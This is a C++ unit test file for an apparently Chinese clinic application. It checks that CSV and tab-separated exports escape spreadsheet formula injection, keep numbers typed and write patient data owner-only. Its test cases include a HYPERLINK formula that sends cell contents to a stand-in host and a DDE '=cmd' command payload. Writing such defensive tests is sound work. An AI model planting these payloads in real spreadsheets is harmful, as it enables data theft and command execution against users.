// What leaves the program for a spreadsheet: text cells that would be taken
// for formulas are neutralised in the CSV exports and the tab-separated lines
// of the checks, numbers stay numbers by their column's type (a negative
// 变动量 included), and an export is readable by its owner only.
#include "clinic/queries/QueryCsv.h"
#include "clinic/safety/TemplateCheck.h"
#include "platform/data/DataSet.h"
#include "platform/db/Database.h"
#include "platform/text/SpreadsheetText.h"
#include "tests/support/OddLocations.h"

#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <gtest/gtest.h>

#include <sys/stat.h>

TEST(SpreadsheetCells, HostileTextCellsAreNeutralised)
{
    struct Case
    {
        const char* name;
        QString text;
        QString cell; // as the CSV line writes it in a text column
    };
    const QList<Case> cases{
        {"formula", QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"黄芪\")"),
            QStringLiteral("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"黄芪\"\")\"")},
        {"plus", QStringLiteral("+1+1"), QStringLiteral("'+1+1")},
        {"minus", QStringLiteral("-2+3"), QStringLiteral("'-2+3")},
        {"at", QStringLiteral("@SUM(A1:A9)"), QStringLiteral("'@SUM(A1:A9)")},
        {"tab", QStringLiteral("\t=1"), QStringLiteral("'\t=1")},
        {"carriage return", QStringLiteral("\r=1"), QStringLiteral("\"'\r=1\"")},
        {"comma after equals", QStringLiteral("=1,2"), QStringLiteral("\"'=1,2\"")},
        {"plain Chinese", QStringLiteral("黄芪"), QStringLiteral("黄芪")},
        {"equals inside", QStringLiteral("a=b"), QStringLiteral("a=b")},
        {"apostrophe first", QStringLiteral("'引号"), QStringLiteral("'引号")},
        {"empty", QString(), QString()},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(CsvLine({c.text, QStringLiteral("-5")}, {false, true}), c.cell + QStringLiteral(",-5\r\n"));
        // The same text in a number column is the caller's number: as it is.
        EXPECT_EQ(CsvLine({QStringLiteral("-5"), c.text}, {true, false}), QStringLiteral("-5,") + c.cell + "\r\n");
    }
    // The tab-separated lines of the checks: the same care, tabs inside a
    // field made blanks first.
    const clinic::TemplateConflict conflict{QStringLiteral("8"), QStringLiteral("=cmd|' /C calc'!A0"),
        QStringLiteral("-甘草"), QStringLiteral("@海藻"), QStringLiteral("十八反")};
    EXPECT_EQ(clinic::templateConflictLine(conflict),
        QStringLiteral("8\t'=cmd|' /C calc'!A0\t'-甘草\t'@海藻\t十八反"));
    EXPECT_EQ(spreadsheetSafeText(QStringLiteral("\t=1")), QStringLiteral("'\t=1"));
}

// A query's rows: the engine's numbers (negative ones, reals) stay numbers,
// texts that look like numbers or formulas are text.
TEST(SpreadsheetCells, NumbersStayNumbersByTheirType)
{
    Database db = Database::openInMemory();
    db.execScript(QStringLiteral("create table 流水 (名称 text, 变动量 real, 数量 integer, 备注 text);"
                                 "insert into 流水 values ('=HYPERLINK(1)', -2.5, -3, '-4');"
                                 "insert into 流水 values ('黄芪', 1.25, null, '');"));
    QString text;
    {
        QTextStream out(&text);
        Statement statement(db, QStringLiteral("select * from 流水 order by rowid"));
        WriteCsvRows(out, PackedRows::read(statement));
    }
    EXPECT_EQ(text,
        QStringLiteral("名称,变动量,数量,备注\r\n'=HYPERLINK(1),-2.5,-3,'-4\r\n黄芪,1.25,,\r\n"));

    DataSet set;
    set.open(db, QStringLiteral("select * from 流水 order by rowid"));
    EXPECT_EQ(NumberColumns(set, {QStringLiteral("名称"), QStringLiteral("变动量"), QStringLiteral("数量"),
                                     QStringLiteral("备注"), QStringLiteral("无此列")}),
        (QList<bool>{false, true, true, false, false}));
}

// An export holds patients' data: written owner-only, also over an existing
// file that others could read; a name a folder or a FIFO has is refused.
TEST(SpreadsheetCells, AnExportIsOwnerOnly)
{
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("查询结果.csv"));
    const mode_t saved = ::umask(022);
    EXPECT_EQ(WriteCsvFile(path, CsvText({QStringLiteral("姓名")}, {{QStringLiteral("王小明")}})), QString());
    struct stat info;
    ASSERT_EQ(::stat(QFile::encodeName(path).constData(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0600u);
    ::chmod(QFile::encodeName(path).constData(), 0644);
    EXPECT_EQ(WriteCsvFile(path, CsvText({QStringLiteral("姓名")}, {{QStringLiteral("李四")}})), QString());
    ASSERT_EQ(::stat(QFile::encodeName(path).constData(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0600u);
    ::umask(saved);

    const QList<OddLocation> locations = makeOddLocations(dir.path());
    const QString before = locationsState(dir.path(), locations);
    for (const OddLocation& location : locations) {
        struct stat own;
        ASSERT_EQ(::lstat(QFile::encodeName(location.path).constData(), &own), 0);
        if (S_ISREG(own.st_mode))
            continue;
        SCOPED_TRACE(location.kind.toStdString());
        EXPECT_NE(WriteCsvFile(location.path, QStringLiteral("x\r\n")), QString());
        EXPECT_EQ(locationsState(dir.path(), locations), before);
    }
}
